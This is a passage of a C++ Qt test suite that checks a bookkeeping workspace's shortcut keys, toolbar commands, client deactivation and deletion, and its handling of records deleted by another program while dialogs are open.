        QTest::addColumn<QString>("message"); // the question it asks (answered No/Cancel), or ""
        QTest::newRow("Alt+N") << int(Qt::Key_N) << "frmClientMaster" << "";
        QTest::newRow("Alt+E") << int(Qt::Key_E) << "frmClientMaster" << "";
        // The workspace opens on alice, whose check "100" is not cleared, so the key must bring
        // this longer question and not the plain one.
        QTest::newRow("Alt+V")
            << int(Qt::Key_V) << ""
            << "You are attempting to deactivate a file containing transactions that have not been cleared, are "
               "you sure you wish to do this?";
        QTest::newRow("Alt+S") << int(Qt::Key_S) << "frmSearch" << "";
        QTest::newRow("Alt+M") << int(Qt::Key_M) << "frmLedgerSheet" << "";
        QTest::newRow("Alt+D") << int(Qt::Key_D) << "frmDeposit" << "";
        QTest::newRow("Alt+W") << int(Qt::Key_W) << "frmCheck" << "";
        QTest::newRow("Alt+I") << int(Qt::Key_I) << "frmDeposit" << "";
        QTest::newRow("Alt+T") << int(Qt::Key_T) << "" << "Are you sure you want to delete this Transaction?";
        QTest::newRow("Alt+R") << int(Qt::Key_R) << "frmSearch" << "";
    }

    void altKeyRunsItsCommandOnce()
    {
        QFETCH(int, key);
        QFETCH(QString, dialog);
        QFETCH(QString, message);
        makeDatabase();
        ServiceWindows::ScopedFactory<ClientMasterApi> f1([] { return std::make_unique<FakeClientMaster>(); });
        FakeEntryFactories fakes;
        ServiceWindows::ScopedFactory<SearchApi> f4([] { return std::make_unique<FakeSearch>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        // A row names either a dialog or a question, so one expectation is queued. Dialogs are
        // rejected and questions answered No, which keeps the command from going on to further
        // prompts.
        if (!dialog.isEmpty())
            prompts.expectDialog(dialog, ScriptedPrompts::reject());
        if (!message.isEmpty())
            prompts.expectMsgBox(message, Vb::No);
        altKey(key);
        QVERIFY(prompts.verifyDone());
        // One prompt in all is the point of the test: a key handled both by a shortcut and by the
        // form's own key handling would open the window a second time.
        QCOMPARE(prompts.records().size(), 1);
        // The condition covers both cases before the question mark: nothing is added to made()
        // when the key just asks a question, nor for the ledger, whose fake does not record itself
        // there.
        QCOMPARE(made().size(), dialog.isEmpty() || dialog == QLatin1String("frmLedgerSheet") ? 0 : 1);
    }

    void aButtonClickRunsItsCommandOnce()
    {
        makeDatabase();
        FakeEntryFactories fakes;
        ScriptedPrompts prompts;
        openWorkspace();
        auto* button = qobject_cast<QToolButton*>(m_w->tlbTrans->widgetForAction(m_w->tlbTransButton("Deposit")));
        QVERIFY(button);
        prompts.expectDialog(QStringLiteral("frmDeposit"), ScriptedPrompts::reject());
        // A real click on the toolbar's button, so the connection between the button and its
        // command is tested, and also that it is not made twice.
        QTest::mouseClick(button, Qt::LeftButton);
        QVERIFY(prompts.verifyDone());
        QCOMPARE(made(), (QStringList{"frmDeposit"}));

        // A double-click on a row presses Edit only while Edit could be
        // clicked: not on an archived client's row in the All view.
        prompts.expectDialog(QStringLiteral("frmDeposit"), ScriptedPrompts::reject());
        m_w->dbTran_DblClick();
        QVERIFY(prompts.verifyDone());
        chooseView(2);
        QVERIFY(m_w->selectClient(m_dave));
        // Dave is archived, so the transaction toolbar is off and the double-click must do
        // nothing. No prompt is scripted for it, and the two totals below stay at the windows
        // opened for alice.
        m_w->dbTran_DblClick();
        QCOMPARE(made().size(), 2);
        QCOMPARE(prompts.records().size(), 2);
    }

    void altXClosesTheWorkspace()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        altKey(Qt::Key_X);
        // The workspace object still exists after closing and can be asked; isLoaded() tells that
        // its form was unloaded.
        QVERIFY(!m_w->isLoaded());
        QCOMPARE(prompts.records().size(), 0);
    }

    void altKeyDoesNothingWhileItsButtonIsOff_data()
    {
        QTest::addColumn<int>("view");
        QTest::addColumn<bool>("archivedCurrent"); // All view: Dave's row current
        QTest::addColumn<bool>("emptyList");       // Archived view without clients
        QTest::addColumn<int>("key");
        QTest::addColumn<int>("extra");
        QTest::newRow("Alt+N, Add hidden (Archived)") << 1 << false << false << int(Qt::Key_N) << 0;
        QTest::newRow("Alt+V, Deactivate hidden (All)") << 2 << false << false << int(Qt::Key_V) << 0;
        // Qt's codes for letter keys equal the capital letters' character codes, so the same
        // number serves as the key to press and, through QChar, as the letter in the row's name.
        for (int key : {Qt::Key_D, Qt::Key_W, Qt::Key_I, Qt::Key_T, Qt::Key_R})
            QTest::newRow(qPrintable(QStringLiteral("Alt+%1, archived client (All)").arg(QChar(key))))
                << 2 << true << false << key << 0;
        // The view is Archived and the database has no archived client, so the list is empty.
        // Alt+N is not repeated here because its button is hidden in this view whatever the list
        // holds.
        for (int key : {Qt::Key_E, Qt::Key_V, Qt::Key_S, Qt::Key_M, Qt::Key_D, Qt::Key_W, Qt::Key_I, Qt::Key_T})
            QTest::newRow(qPrintable(QStringLiteral("Alt+%1, empty list").arg(QChar(key))))
                << 1 << false << true << key << 0;
        // A further modifier makes it another key combination, which must not be taken for the
        // plain Alt key even though the button itself is on.
        QTest::newRow("Alt+Shift+N") << 0 << false << false << int(Qt::Key_N) << int(Qt::ShiftModifier);
        QTest::newRow("Ctrl+Alt+D") << 0 << false << false << int(Qt::Key_D) << int(Qt::ControlModifier);
    }

    void altKeyDoesNothingWhileItsButtonIsOff()
    {
        QFETCH(int, view);
        QFETCH(bool, archivedCurrent);
        QFETCH(bool, emptyList);
        QFETCH(int, key);
        QFETCH(int, extra);
        makeDatabase(!emptyList);
        ServiceWindows::ScopedFactory<ClientMasterApi> f1([] { return std::make_unique<FakeClientMaster>(); });
        FakeEntryFactories fakes;
        ServiceWindows::ScopedFactory<SearchApi> f4([] { return std::make_unique<FakeSearch>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        chooseView(view);
        if (archivedCurrent) {
            QVERIFY(m_w->selectClient(m_dave));
            // Checks the starting condition first. Were the toolbar still on, the silence after
            // the key would not show what the test is meant to show.
            QVERIFY(!m_w->tlbTrans->isEnabled());
        }
        // The row count guards against the one command whose damage would not show in prompts or
        // windows: a Delete that ran without asking.
        const qint64 before = count(QStringLiteral("SELECT COUNT(*) FROM Trans"));
        altKey(key, Qt::KeyboardModifiers(extra));
        QCOMPARE(prompts.records().size(), 0);
        QCOMPARE(made().size(), 0);
        QVERIFY(m_w->isLoaded());
        QCOMPARE(count(QStringLiteral("SELECT COUNT(*) FROM Trans")), before);
    }

    // --- deactivate, restore, delete ----------------------------------------------------------

    void deactivateAsksByTheClientsRows_data()
    {
        QTest::addColumn<bool>("withNotCleared");
        QTest::addColumn<QString>("question");
        QTest::newRow("a not-cleared row")
            << true
            << "You are attempting to deactivate a file containing transactions that have not been cleared, are you "
               "sure you wish to do this?";
        QTest::newRow("all cleared") << false << "Are you sure you want to Deactivate Client 'carol White' ?";
    }

    void deactivateAsksByTheClientsRows()
    {
        QFETCH(bool, withNotCleared);
        QFETCH(QString, question);
        makeDatabase();
        ServiceWindows::ScopedFactory<CloseDateApi> f([] { return std::make_unique<FakeCloseDate>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        // alice has a check that is not cleared. carol has no transactions at all, which counts as
        // all cleared and leads to the plain question with her name.
        const qint64 id = withNotCleared ? m_alice : m_carol;
        QVERIFY(m_w->selectClient(id));
        // No: nothing changes.
        prompts.expectMsgBox(question, Vb::YesNo | Vb::Question | Vb::DefaultButton2, Vb::No);
        m_w->tblClient_ButtonClick(QStringLiteral("Deactivate"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT Active FROM Client WHERE ClientID = ?"), {id}), 1);

        // Yes, then OK in the closing-date dialog: the date is written and
        // the client archived; the list and transactions follow the current row.
        prompts.expectMsgBox(question, Vb::YesNo | Vb::Question | Vb::DefaultButton2, Vb::Yes);
        // The step runs while the dialog is open. The cast is valid because the factory registered
        // above makes every closing-date dialog a FakeCloseDate, whose date and buttons the step
        // can reach.
        prompts.expectDialog(QStringLiteral("frmCloseDate"), [](QDialog& d) {
            auto& dialog = static_cast<FakeCloseDate&>(d);
            dialog.dtDate()->setDate(QDate(2024, 3, 1));
            dialog.cmdOK()->click();
        });
        m_w->tblClient_ButtonClick(QStringLiteral("Deactivate"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT Active FROM Client WHERE ClientID = ?"), {id}), 0);
        // The first ten characters are the date alone, so the comparison holds whether or not the
        // stored value carries a time behind it.
        QCOMPARE(db().scalar(QStringLiteral("SELECT DateClosed FROM Client WHERE ClientID = ?"), {id}).toString().left(10),
                 QStringLiteral("2024-03-01"));
        // rowOfClient() gives 0 for a client that is not listed. In the Active view the archived
        // client has to disappear, and some other row becomes current.
        QCOMPARE(rowOfClient(id), 0);
        // Three things must name the same client after the reload: the grid's current row, the
        // transactions shown beside it and the record that later commands read. If they drifted
        // apart, a command could act on a client other than the one displayed.
        QCOMPARE(m_w->shownTransactionsClientID(), m_w->currentClientID());
        QCOMPARE(m_w->masterRecords().integer("ClientID"), m_w->currentClientID());
    }

    void noClosingDateNoArchive_data()
    {
        QTest::addColumn<int>("how"); // 0 Cancel, 1 Esc, 2 the close box
        QTest::newRow("Cancel") << 0;
        QTest::newRow("Esc") << 1;
        QTest::newRow("close box") << 2;
    }

    void noClosingDateNoArchive()
    {
        QFETCH(int, how);
        makeDatabase();
        ServiceWindows::ScopedFactory<CloseDateApi> f([] { return std::make_unique<FakeCloseDate>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_carol));
        prompts.expectMsgBox(QStringLiteral("Are you sure you want to Deactivate Client 'carol White' ?"), Vb::Yes);
        // how is captured by value. Each branch leaves the dialog without a date by a different
        // road, and all three must lead to the same message and the same unchanged record.
        prompts.expectDialog(QStringLiteral("frmCloseDate"), [how](QDialog& d) {
            auto& dialog = static_cast<FakeCloseDate&>(d);
            if (how == 0)
                dialog.cmdCancel()->click();
            else if (how == 1)
                QTest::keyClick(&dialog, Qt::Key_Escape);
            else
                dialog.close();
        });
        prompts.expectMsgBox(QStringLiteral("Client was not Deactivated!"), Vb::Exclamation, Vb::OK);
        // The key is in capitals here and in mixed case elsewhere; both have to reach the same
        // command.
        m_w->tblClient_ButtonClick(QStringLiteral("DEACTIVATE"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT Active FROM Client WHERE ClientID = ?"), {m_carol}), 1);
        QVERIFY(db().scalar(QStringLiteral("SELECT DateClosed FROM Client WHERE ClientID = ?"), {m_carol}).isNull());
        QCOMPARE(m_w->currentClientID(), m_carol);
    }

    void clientWithAClosingDateIsArchivedAtOnce()
    {
        makeDatabase();
        auto d = Database::open(m_dbPath);
        // Bob gets a closing date while still active, before the workspace reads him. That is the
        // case in which the date need not be asked for.
        d->execute(QStringLiteral("UPDATE Client SET DateClosed = ? WHERE ClientID = ?"), {QDate(2023, 5, 5), m_bob});
        d.reset();
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_bob));
        // Bob's check is not cleared, so the question still comes. No closing-date dialog is
        // scripted after it, so one that opened would be a prompt the test does not allow.
        prompts.expectMsgBoxContaining(QStringLiteral("have not been cleared"), Vb::Yes);
        m_w->tblClient_ButtonClick(QStringLiteral("Deactivate"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT Active FROM Client WHERE ClientID = ?"), {m_bob}), 0);
        QCOMPARE(rowOfClient(m_bob), 0);
    }

    // The closing date and the active flag land in one transaction: when
    // the archiving is refused, the closing date is not written either.
    void archivingLandsWithItsClosingDateOrNotAtAll()
    {
        makeDatabase();
        {
            auto d = Database::open(m_dbPath);
            // The trigger fires just for updates that set Active. A closing date written by a
            // statement of its own would pass it and remain, so the NULL checked at the end proves
            // that both writes share one transaction.
            d->execute(QStringLiteral("CREATE TRIGGER refuse_archive BEFORE UPDATE OF Active ON Client "
                                      "WHEN NEW.Active = 0 BEGIN SELECT RAISE(ABORT, 'archive refused'); END"));
        }
        ServiceWindows::ScopedFactory<CloseDateApi> f([] { return std::make_unique<FakeCloseDate>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_carol));
        prompts.expectMsgBox(QStringLiteral("Are you sure you want to Deactivate Client 'carol White' ?"), Vb::Yes);
        prompts.expectDialog(QStringLiteral("frmCloseDate"), [](QDialog& d) {
            auto& dialog = static_cast<FakeCloseDate&>(d);
            dialog.dtDate()->setDate(QDate(2024, 3, 1));
            dialog.cmdOK()->click();
        });
        prompts.expectMsgBoxContaining(QStringLiteral("archive refused"), Vb::OK);
        m_w->tblClient_ButtonClick(QStringLiteral("Deactivate"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT Active FROM Client WHERE ClientID = ?"), {m_carol}), 1);
        QVERIFY(db().scalar(QStringLiteral("SELECT DateClosed FROM Client WHERE ClientID = ?"), {m_carol}).isNull());
    }

    // When the master ledger closes, the workspace shows the current
    // client's rows and marker as the ledger left them, on the same client.
    void ledgerMarksShowWhenItCloses()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_bob));
        QCOMPARE(GridProbe::columnTexts(*m_w->dbTran, 11), (QStringList{"NC"}));
        QCOMPARE(cleared(m_bob), QStringLiteral("*"));
        // The step does the ledger's work while its window is open: it changes the stored status
        // behind the workspace's back and then closes. Everything checked afterwards must come
        // from a fresh read, as the grid held "NC" until then.
        prompts.expectDialog(QStringLiteral("frmLedgerSheet"), [&](QDialog& d) {
            // The ledger marks Bob's check cleared.
            db().execute(QStringLiteral("UPDATE Trans SET Status = 'C' WHERE TransID = ?"), {m_bob200});
            d.reject();
        });
        QTest::keyClick(m_w->dbMaster, Qt::Key_M, Qt::AltModifier);
        QVERIFY(prompts.verifyDone());
        QCOMPARE(m_w->currentClientID(), m_bob);
        QCOMPARE(m_w->shownTransactionsClientID(), m_bob);
        QCOMPARE(GridProbe::columnTexts(*m_w->dbTran, 11), (QStringList{"C"}));
        QCOMPARE(cleared(m_bob), QStringLiteral(" "));
    }

    void restoreInTheArchivedView()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        chooseView(1);
        // Dave is the one archived client, so he is current as soon as the view changes. Restoring
        // or deleting him therefore empties the list.
        QCOMPARE(m_w->currentClientID(), m_dave);
        prompts.expectMsgBox(QStringLiteral("Are you sure you want to Activate Client 'Dave Archer' ?"),
                             Vb::YesNo | Vb::Question | Vb::DefaultButton2, Vb::Yes);
        prompts.expectMsgBox(QStringLiteral("Client File No. '44' is Activated Successfully!"), Vb::Information,
                             Vb::OK);
        // Sent under the same key as deactivating; it is the archived state of the client that
        // turns the command into a restore.
        m_w->tblClient_ButtonClick(QStringLiteral("Deactivate"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT Active FROM Client WHERE ClientID = ?"), {m_dave}), 1);
        // Restoring also takes the closing date away. If it stayed, the next Deactivate would
        // archive the client at once without asking for a date.
        QVERIFY(db().scalar(QStringLiteral("SELECT DateClosed FROM Client WHERE ClientID = ?"), {m_dave}).isNull());
        // The archived list is read again, without him: now empty.
        QVERIFY(m_w->masterEmpty());
        QCOMPARE(m_w->shownTransactionsClientID(), qint64(0));
        // With no client left, both the client command and the whole transaction toolbar have to
        // be off, or they would run without a current client.
        QVERIFY(!m_w->tblClientButton("Deactivate")->isEnabled());
        QVERIFY(!m_w->tlbTrans->isEnabled());
    }

    void deleteAnArchivedClient_data()
    {
        QTest::addColumn<int>("answer");
        QTest::newRow("No") << int(Vb::No);
        QTest::newRow("Yes") << int(Vb::Yes);
    }

    void deleteAnArchivedClient()
    {
        QFETCH(int, answer);
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        chooseView(1);
        // Unlike the questions for deactivating and deleting a transaction, this one has its first
        // button, Yes, as the default.
        prompts.expectMsgBox(QStringLiteral("Are you sure you want to Delete File '44' Permanently?"),
                             Vb::YesNo | Vb::Question | Vb::DefaultButton1, answer);
        m_w->tblClient_ButtonClick(QStringLiteral("delete"));
        QVERIFY(prompts.verifyDone());
        const bool gone = answer == Vb::Yes;
        QCOMPARE(count(QStringLiteral("SELECT COUNT(*) FROM Client WHERE ClientID = ?"), {m_dave}), gone ? 0 : 1);
        // Its transactions stay: the account's totals rely on them.
        QCOMPARE(count(QStringLiteral("SELECT COUNT(*) FROM Trans WHERE ClientID = ?"), {m_dave}), 1);
        // On Yes the list is empty and Dave has no row; on No both stay as they were. Comparing
        // with gone lets one set of checks serve both answers.
        QCOMPARE(m_w->masterEmpty(), gone);
        QCOMPARE(rowOfClient(m_dave) > 0, !gone);
    }

    // --- transaction commands and the dialogs' events ------------------------------------------

    void depositSavedShowsBeforeTheDialogCloses()
    {
        makeDatabase();
        ServiceWindows::ScopedFactory<DepositApi> f([] { return std::make_unique<FakeDeposit>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_bob));
        const int bobRow = m_w->dbMaster->row();
        // A failing check inside the dialog step returns from that step alone. The flag is set
        // after the last of them, so the test can see below that the step ran through to its end.
        bool checked = false;
        prompts.expectDialog(QStringLiteral("frmDeposit"), [&](QDialog& d) {
            auto& deposit = static_cast<FakeDeposit&>(d);
            QCOMPARE(deposit.calls, (QStringList{QStringLiteral("AddNew(%1,Bob O'Brien,F-2)").arg(m_bob)}));
            // Two entries are stored as the real dialog would do it, and then the signal is sent.
            // Expected are four rows, the heading and three entries, and a balance of 50.00 -
            // 20.00 - 12.50 = 17.50. The marker stays "*" because check "200" is still not
            // cleared.
            addTrans(db(), m_bob, QDate(2022, 3, 1), QVariant(), QString(), "20", "0", QStringLiteral("C"));
            addTrans(db(), m_bob, QDate(2022, 3, 2), QVariant(), QString(), "0", "50", QStringLiteral("C"));
            emit deposit.DataIsSaved(long(m_bob));
            // Still open: the list, the balance and the marker show it.
            QCOMPARE(m_w->dbTran->rows(), 4);
            QCOMPARE(m_w->txtBalance->text(), QStringLiteral("$17.50"));
            QCOMPARE(cleared(m_bob), QStringLiteral("*"));
            checked = true;
            d.accept();
        });
        m_w->tlbTrans_ButtonClick(QStringLiteral("Deposit"));
        QVERIFY(prompts.verifyDone());
        QVERIFY(checked);
        // The refresh must not move the user: the same client stays current on the same row after
        // the dialog has closed.
        QCOMPARE(m_w->dbMaster->row(), bobRow);
        QCOMPARE(m_w->currentClientID(), m_bob);
    }

    void editOpensTheDialogOfTheRowsType()
    {
        makeDatabase();
        FakeEntryFactories fakes;
        ScriptedPrompts prompts;
        openWorkspace();
        FlexGrid& t = *m_w->dbTran;
        // Sorted by Payee first: the rows moved, the ids decide.
        t.setCol(7);
        // Calls the grid's mouse handler with a point inside the Payee heading, which sorts the
        // list by that column.
        m_w->dbTran_MouseUp(1, 0, t.colPos(7) + 100, 10);
        QCOMPARE(t.tag(), QStringLiteral("07,07"));
        // Before the sort, "Smith" stood above "Court". Now checks "99" and "100" have changed
        // places, so a command that went by the position in the query would open the wrong entry;
        // the ids recorded by the fakes show the right one.
        QCOMPARE(GridProbe::columnTexts(t, 7), (QStringList{"", "Court", "Smith \"Jr\", Esq."}));
        t.setRow(rowOfTrans(m_alice99));
        prompts.expectDialog(QStringLiteral("frmCheck"), [&](QDialog& d) {
            QCOMPARE(static_cast<FakeCheck&>(d).calls,
                     (QStringList{QStringLiteral("EditRecord(%1,%2)").arg(m_alice99).arg(m_alice)}));
            d.reject();
        });
        m_w->tlbTrans_ButtonClick(QStringLiteral("Edit"));
        // The deposit has no check number and must open the deposit dialog, while the check before
        // it opened the check dialog. Both calls pass the transaction's id and then the client's.
        t.setRow(rowOfTrans(m_aliceDeposit));
        prompts.expectDialog(QStringLiteral("frmDeposit"), [&](QDialog& d) {
            QCOMPARE(static_cast<FakeDeposit&>(d).calls,
                     (QStringList{QStringLiteral("EditRecord(%1,%2)").arg(m_aliceDeposit).arg(m_alice)}));
            d.reject();
        });
        m_w->tlbTrans_ButtonClick(QStringLiteral("EDIT"));
        QVERIFY(prompts.verifyDone());

        // A client without transactions: Edit opens nothing, Delete asks nothing.
        m_w->dbMaster->setRow(rowOfClient(m_carol));
        m_w->tlbTrans_ButtonClick(QStringLiteral("Edit"));
        m_w->tlbTrans_ButtonClick(QStringLiteral("Delete"));
        QVERIFY(prompts.verifyDone());
        // Still the two windows from above: with carol's blank row current, neither command has a
        // transaction to work on.
        QCOMPARE(made().size(), 2);
    }

    // Deleted by another program after the list was read: the transaction
    // toolbar's Deposit, Edit and Ledger Report and the client toolbar's
    // Edit and Deactivate say the client no longer exists, open and ask
    // nothing, and read the list again.
    void clientDeletedUnderTheProgramIsSaid_data()
    {
        QTest::addColumn<bool>("clientToolbar");
        QTest::addColumn<QString>("command");
        QTest::newRow("Deposit") << false << QStringLiteral("Deposit");
        QTest::newRow("Edit") << false << QStringLiteral("Edit");
        QTest::newRow("Ledger Report") << false << QStringLiteral("Preview");
        QTest::newRow("client Edit") << true << QStringLiteral("Edit");
        QTest::newRow("client Deactivate") << true << QStringLiteral("Deactivate");
    }

    void clientDeletedUnderTheProgramIsSaid()
    {
        QFETCH(bool, clientToolbar);
        QFETCH(QString, command);
        makeDatabase();
        // The windows are registered even though none may appear, so a command that wrongly went
        // ahead would have something to open and would be caught as a prompt that was not
        // expected.
        FakeEntryFactories fakes;
        ServiceWindows::ScopedFactory<ClientMasterApi> master([] { return std::make_unique<FakeClientMaster>(); });
        ServiceWindows::ScopedFactory<FilterAccRecApi> filter([] { return std::make_unique<frmFilterAccRec>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_alice));
        m_w->dbTran->setRow(rowOfTrans(m_aliceDeposit));
        // A connection of its own plays the other program. It is a temporary object and is closed
        // again at the end of the statement, before the command runs.
        Database::open(m_dbPath)->execute(QStringLiteral("DELETE FROM Client WHERE ClientID = ?"), {m_alice});
        prompts.expectMsgBox(frmParent::clientGoneMessage(), Vb::OK).withStyle(Vb::OKOnly | Vb::Exclamation);
        if (clientToolbar)
            m_w->tblClient_ButtonClick(command);
        else
            m_w->tlbTrans_ButtonClick(command);
        QVERIFY(prompts.verifyDone()); // no window was shown, no question asked
        QCOMPARE(rowOfClient(m_alice), 0);
        QVERIFY(rowOfClient(m_bob) > 0);
    }

    // Deleted by another program while Deactivate's or Activate's question
    // is open: the command says the client no longer exists (no success),
    // writes nothing, and reads the list again in the order it was shown
    // (by name, here not the order of the file numbers, then by the heading
    // last clicked).
    void clientDeletedWhileAskingIsSaid_data()
    {
        QTest::addColumn<int>("view");
        QTest::addColumn<QString>("question");
        QTest::addColumn<int>("nameClicks");     // clicks on the Name heading before the command
        QTest::addColumn<QStringList>("listed"); // names after the command
        // The names come in order without regard to case: with capitals sorted first, "Bob
        // O'Brien" would stand before "alice Brown".
        QTest::newRow("Deactivate") << 0 << "Are you sure you want to Deactivate Client 'carol White' ?" << 0
                                    << QStringList{"Aaron Zed", "alice Brown", "Bob O'Brien"};
        // By file number Bea (F-8) would come before Al (F-9), so the expected order can just come
        // from the names.
        QTest::newRow("Activate") << 1 << "Are you sure you want to Activate Client 'Dave Archer' ?" << 0
                                  << QStringList{"Al Young", "Bea Zed"};
        // Two clicks on the heading leave the names sorted downwards, and the reload after the
        // failed command has to keep that order rather than return to the first one.
        QTest::newRow("Deactivate, names sorted down")
            << 0 << "Are you sure you want to Deactivate Client 'carol White' ?" << 2
            << QStringList{"Bob O'Brien", "alice Brown", "Aaron Zed"};
    }

    void clientDeletedWhileAskingIsSaid()
    {
        QFETCH(int, view);
        QFETCH(QString, question);
        QFETCH(int, nameClicks);
        QFETCH(QStringList, listed);
        makeDatabase();
        {
            // Last by file number (and as stored), first by name.
            auto d = Database::open(m_dbPath);
            addClient(*d, QStringLiteral("Aaron Zed"), QStringLiteral("F-9"), true);
            addClient(*d, QStringLiteral("Bea Zed"), QStringLiteral("F-8"), false, QDate(2020, 6, 30));
            addClient(*d, QStringLiteral("Al Young"), QStringLiteral("F-9"), false, QDate(2020, 6, 30));
        }
        ServiceWindows::ScopedFactory<CloseDateApi> f([] { return std::make_unique<FakeCloseDate>(); });
        ScriptedPrompts prompts;
        openWorkspace();
        if (view == 1)
            chooseView(1);
        const qint64 target = view == 0 ? m_carol : m_dave;
        FlexGrid& g = *m_w->dbMaster;
        // The clicks come before the client is selected, because sorting moves the rows. Column 2
        // holds the names and row 0 is the heading.
        for (int i = 0; i < nameClicks; ++i) {
            const QPoint heading = g.cellRect(0, 2).center();
            QTest::mouseClick(g.viewport(), Qt::LeftButton, Qt::NoModifier, g.viewport()->mapFrom(&g, heading));
        }
        QVERIFY(m_w->selectClient(target));
        prompts.expectMsgBox(question, Vb::Yes);
        if (view == 0) {
            prompts.expectDialog(QStringLiteral("frmCloseDate"), [](QDialog& d) {
                auto& dialog = static_cast<FakeCloseDate&>(d);
                dialog.dtDate()->setDate(QDate(2024, 3, 1));
                dialog.cmdOK()->click();
            });
        }
        prompts.expectMsgBox(frmParent::clientGoneMessage(), Vb::OK).withStyle(Vb::OKOnly | Vb::Exclamation);
        {
            // The deletion falls after the question has come up. A client already deleted when the
            // button is pressed gets no question at all, so this reaches the later point, where
            // the write itself must notice that its row is gone. The block limits the hook to this
            // one command.
            BeforeFirstBox other(prompts, [&] {
                Database::open(m_dbPath)->execute(QStringLiteral("DELETE FROM Client WHERE ClientID = ?"), {target});
            });
            m_w->tblClient_ButtonClick(QStringLiteral("Deactivate"));
        }
        QVERIFY(prompts.verifyDone()); // no success, nothing else
        QCOMPARE(count(QStringLiteral("SELECT count(*) FROM Client WHERE ClientID = ?"), {target}), 0);
        // Four clients are active at first: alice, Bob, carol and Aaron. Deleting carol leaves 3.
        // Deleting Dave leaves all 4, and a fifth would mean that the command had activated
        // someone.
        QCOMPARE(count(QStringLiteral("SELECT count(*) FROM Client WHERE Active <> 0")), view == 0 ? 3 : 4);
        QCOMPARE(rowOfClient(target), 0);
        QCOMPARE(GridProbe::columnTexts(*m_w->dbMaster, 2), listed);
    }

    // A deposit or check dialog that found its client or entry gone on Save
    // has the workspace read the list again, on the same client while it
    // is still stored.
    void entryDialogFindingItsRowGoneReloadsTheList_data()
    {
        QTest::addColumn<bool>("clientDeleted");
        QTest::newRow("client deleted") << true;
        QTest::newRow("entry deleted") << false;
    }

    void entryDialogFindingItsRowGoneReloadsTheList()
    {
        QFETCH(bool, clientDeleted);
        makeDatabase();
        FakeEntryFactories fakes;
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_alice));
        m_w->dbTran->setRow(rowOfTrans(m_alice99));
        prompts.expectDialog(QStringLiteral("frmCheck"), [&](QDialog& d) {
            // The deletions happen while the check dialog is open, as if another program had made
            // them, and the signal then reports what the dialog would find on Save. It carries the
            // client's id, which the workspace needs to stay on that client.
            auto other = Database::open(m_dbPath);
            if (clientDeleted)
                other->execute(QStringLiteral("DELETE FROM Client WHERE ClientID = ?"), {m_alice});
            other->execute(QStringLiteral("DELETE FROM Trans WHERE TransID = ?"), {m_alice99});
            Q_EMIT static_cast<CheckApi&>(d).DataIsGone(long(m_alice));
            d.reject();
        });
        m_w->tlbTrans_ButtonClick(QStringLiteral("Edit"));
        QVERIFY(prompts.verifyDone());
        // In both cases the entry is no longer listed. The client's row goes just when the client
        // was deleted too; otherwise she must also still be the current one.
        QCOMPARE(rowOfTrans(m_alice99), 0);
        QCOMPARE(rowOfClient(m_alice) > 0, !clientDeleted);
        if (!clientDeleted)
            QCOMPARE(m_w->currentClientID(), m_alice);
    }

    // The entry being edited was deleted by another program: Edit says so,
    // opens no blank window, and the client's list is read again.
    void entryDeletedUnderTheProgramIsSaid()
    {
        makeDatabase();
        FakeEntryFactories fakes;
        ScriptedPrompts prompts;
        openWorkspace();
        QVERIFY(m_w->selectClient(m_alice));
        m_w->dbTran->setRow(rowOfTrans(m_alice99));
        Database::open(m_dbPath)->execute(QStringLiteral("DELETE FROM Trans WHERE TransID = ?"), {m_alice99});
        // The box is the one prompt allowed. A check dialog would need an expectation of its own,
        // so a blank window would fail the test.
        prompts.expectMsgBox(frmParent::entryGoneMessage(), Vb::OK).withStyle(Vb::OKOnly | Vb::Exclamation);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Edit"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(rowOfTrans(m_alice99), 0);
        QVERIFY(rowOfTrans(m_alice100) > 0);
        QCOMPARE(m_w->currentClientID(), m_alice);
    }

    void deleteTransactionAsksAndReloads()
    {
        makeDatabase();
        ScriptedPrompts prompts;
        openWorkspace();
        FlexGrid& t = *m_w->dbTran;
        t.setRow(rowOfTrans(m_alice100));
        prompts.expectMsgBox(QStringLiteral("Are you sure you want to delete this Transaction?"),
                             Vb::YesNo | Vb::Question | Vb::DefaultButton2, Vb::No);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Delete"));
        QCOMPARE(t.rows(), 4);
        // The reload puts the first entry back as the current one, even after No. That is why the
        // row is set again before the second try, which would otherwise delete the deposit.
        QCOMPARE(t.row(), 1); // reloaded all the same
        t.setRow(rowOfTrans(m_alice100));
        prompts.expectMsgBox(QStringLiteral("Are you sure you want to delete this Transaction?"), Vb::Yes);
        m_w->tlbTrans_ButtonClick(QStringLiteral("Delete"));
        QVERIFY(prompts.verifyDone());
        QCOMPARE(count(QStringLiteral("SELECT COUNT(*) FROM Trans WHERE TransID = ?"), {m_alice100}), 0);
        QCOMPARE(t.rows(), 3);
        // 1000.00 - 10.00 = 990.00. The deleted check was alice's one entry not cleared, so the
        // marker goes blank as well.
        QCOMPARE(m_w->txtBalance->text(), QStringLiteral("$990.00"));
        QCOMPARE(cleared(m_alice), QStringLiteral(" "));
    }

    void savedClientBecomesTheCurrentRow_data()
    {
        QTest::addColumn<bool>("adding");
